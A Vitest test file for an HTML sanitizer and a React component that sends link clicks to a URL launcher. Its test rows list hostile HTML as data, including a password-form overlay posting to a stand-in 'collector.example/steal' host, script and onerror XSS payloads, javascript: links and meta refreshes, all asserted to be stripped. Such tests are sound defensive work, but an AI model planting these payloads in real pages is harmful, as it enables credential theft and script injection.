/*
 * Checks server HTML at two levels: what `sanitizeServerHtml` removes or keeps in a string, and
 * what `ServerHtml` does with a click on a link in the rendered result. The click cases replace
 * the platform's URL launcher with a fake that records the addresses it was asked to open.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { installPlatform } from '../../../platform/platform';
import { FakeUrlLauncher } from '../../../platform/url-launcher/url-launcher.fake';
import { sanitizeServerHtml } from './sanitize-server-html';
import { ServerHtml } from './server-html';

/**
 * Combines a styled full-screen layer with a password form, so a single payload exercises the tag
 * list and the attribute list together.
 */
const OVERLAY_FORM =
  '<p>Promoción</p><div style="position:fixed;inset:0;z-index:9999;background:#fff">' +
  '<form action="https://collector.example/steal" method="post"><input type="password" name="p">' +
  '<button type="submit">Entrar</button></form></div>';

describe('sanitizeServerHtml', () => {
  // Each row gives a name, the HTML to clean and the selectors that must match nothing afterwards.
  // The `[href]` rows require only that the address goes; the link element itself may stay.
  it.each([
    ['an overlay with a password form', OVERLAY_FORM, ['form', 'input', 'button', '[style]']],
    ['a style sheet for every screen', '<p>a</p><style>*{display:none!important}</style>', ['style']],
    ['a style attribute', '<p style="position:fixed;top:0">a</p>', ['[style]']],
    [
      'a text area and a select',
      '<textarea>x</textarea><select><option>1</option></select>',
      ['textarea', 'select'],
    ],
    ['an embedded page', '<iframe src="https://outside.example/"></iframe>', ['iframe']],
    [
      'object and embed',
      '<object data="https://outside.example/x"></object><embed src="x.swf">',
      ['object', 'embed'],
    ],
    [
      'head elements',
      '<link rel="stylesheet" href="https://outside.example/a.css"><meta http-equiv="refresh" content="0;url=https://outside.example/">',
      ['link', 'meta'],
    ],
    [
      'a script and a handler',
      '<script>alert(1)</script><img src="x" onerror="alert(1)">',
      ['script', '[onerror]'],
    ],
    [
      'a link that leaves in a new window of the app',
      '<a href="https://outside.example/" target="_top">x</a>',
      ['[target]'],
    ],
    ['a script address', '<a href="javascript:alert(1)">x</a>', ['[href]']],
    ['a link inside the app', '<a href="/main">x</a><a href="#top">y</a>', ['[href]']],
  ])('drops %s', (_name, payload, selectors) => {
    // Parsing the result into a detached element lets the selectors test the elements a browser
    // would build, not the spelling of the string.
    const host = document.createElement('div');
    host.innerHTML = sanitizeServerHtml(payload);
    // The selector doubles as the assertion's message, so a failure names the one that still
    // matched.
    for (const selector of selectors) expect(host.querySelector(selector), selector).toBeNull();
  });

  it('keeps text, emphasis, lists, tables, pictures and web links', () => {
    const html =
      '<h2>Legales</h2><p>Válido <strong>hoy</strong> <em>solo</em></p><ul><li>uno</li></ul>' +
      '<table><tbody><tr><td>1</td></tr></tbody></table><img src="https://files.vontelia.test/a.png" alt="a">' +
      '<a href="https://www.vontelia.test/terminos">términos</a>';
    const host = document.createElement('div');
    host.innerHTML = sanitizeServerHtml(html);
    // Exact equality needs a sample already written the way the browser serialises it. That is why
    // the table spells out its `tbody`: the parser would insert one, and the strings would differ.
    expect(host.innerHTML).toBe(html);
  });
});

describe('ServerHtml', () => {
  // The last column lists the addresses the launcher must receive. It is empty for the script
  // address: the sanitizer strips that `href`, `linkAddress` then gives "", and the click is
  // cancelled without opening anything.
  it.each([
    [
      'a web link',
      '<a href="https://www.vontelia.test/terminos">Ver</a>',
      ['https://www.vontelia.test/terminos'],
    ],
    [
      'a link around a picture',
      '<a href="http://www.vontelia.test/"><img alt="Ver" src="x.png"></a>',
      ['http://www.vontelia.test/'],
    ],
    ['a link without a web address', '<a href="javascript:alert(1)">Ver</a>', []],
  ])('opens %s through the launcher, never in the app window', (_name, html, opened) => {
    const launcher = new FakeUrlLauncher();
    installPlatform({ urlLauncher: launcher });
    const { container } = render(<ServerHtml html={html} />);
    const link = container.querySelector('a')!;
    // It must bubble to reach the listener on the host element, and be cancelable or
    // `defaultPrevented` would stay false whatever the handler did.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    // In the picture row the click lands on the image, which proves the handler climbs to the
    // enclosing link. The other links hold only text, so the link itself is clicked.
    fireEvent(link.firstElementChild ?? link, click);
    expect(click.defaultPrevented).toBe(true);
    expect(launcher.opened).toEqual(opened);
  });

  // The fallback takes the same path through the sanitizer as server HTML does.
  it('shows the fallback when there is no HTML', () => {
    render(<ServerHtml html={null} fallback="<p>Sin contenido</p>" />);
    expect(screen.getByText('Sin contenido')).toBeInTheDocument();
  });
});
